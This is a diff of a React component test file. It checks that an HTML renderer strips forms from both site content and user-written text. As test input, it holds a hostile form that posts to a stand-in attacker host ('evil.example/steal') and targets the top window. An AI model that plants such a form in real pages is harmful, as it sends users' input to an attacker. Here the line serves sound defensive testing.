@@ -1,5 +1,5 @@
 import { describe, expect, it } from 'vitest';
-import { fireEvent, render, screen } from '@testing-library/react';
+import { render, screen } from '@testing-library/react';
 import userEvent from '@testing-library/user-event';
 import type { ReactNode } from 'react';
 import { NavigatorContext } from '../app/navigator_context';
@@ -60,14 +60,17 @@ describe('OrvaneHtml links', () => {
     expect(launcher.opened).toEqual(['https://other.example/a']);
   });
 
-  it('never lets a form of site content post the app window away', () => {
+  it.each([
+    { name: 'site content', ui: (html: string) => <OrvaneHtml html={html} /> },
+    { name: 'text someone wrote', ui: (html: string) => <OrvaneHtml html={html} plain /> },
+  ])('never draws a form of $name, which would post the app window away', ({ ui }) => {
     renderHtml(
-      <OrvaneHtml html='<form action="https://evil.example/steal" target="_top"><input name="q"><button>Go</button></form>' />,
+      ui(
+        '<form action="https://evil.example/steal" target="_top"><input name="q" aria-label="q"><button>Go</button></form>',
+      ),
     );
-    const form = screen.getByRole('button', { name: 'Go' }).closest('form')!;
-    expect(form.hasAttribute('action')).toBe(false);
-    expect(form.hasAttribute('target')).toBe(false);
-    expect(fireEvent.submit(form)).toBe(false);
+    expect(screen.getByRole('textbox', { name: 'q' })).toBeInTheDocument();
+    expect(document.querySelector('form')).toBeNull();
   });
 
   it('opens a selector link of the site in "/web_view" with the address and the link text only', async () => {
@@ -131,7 +134,9 @@ describe('OrvaneHtml drawing', () => {
           setUserCookie: () => Promise.reject(new Error('a server frame never gets the login')),
         }}
       >
-        <OrvaneHtml html={`<p>before</p><iframe src="${src}" sandbox="allow-same-origin allow-scripts"></iframe>`} />
+        <OrvaneHtml
+          html={`<p>before</p><iframe src="${src}" sandbox="allow-same-origin allow-scripts"></iframe>`}
+        />
       </WebViewEnvironmentContext.Provider>,
     );
     const frame = screen.getByTestId('web-view-frame');
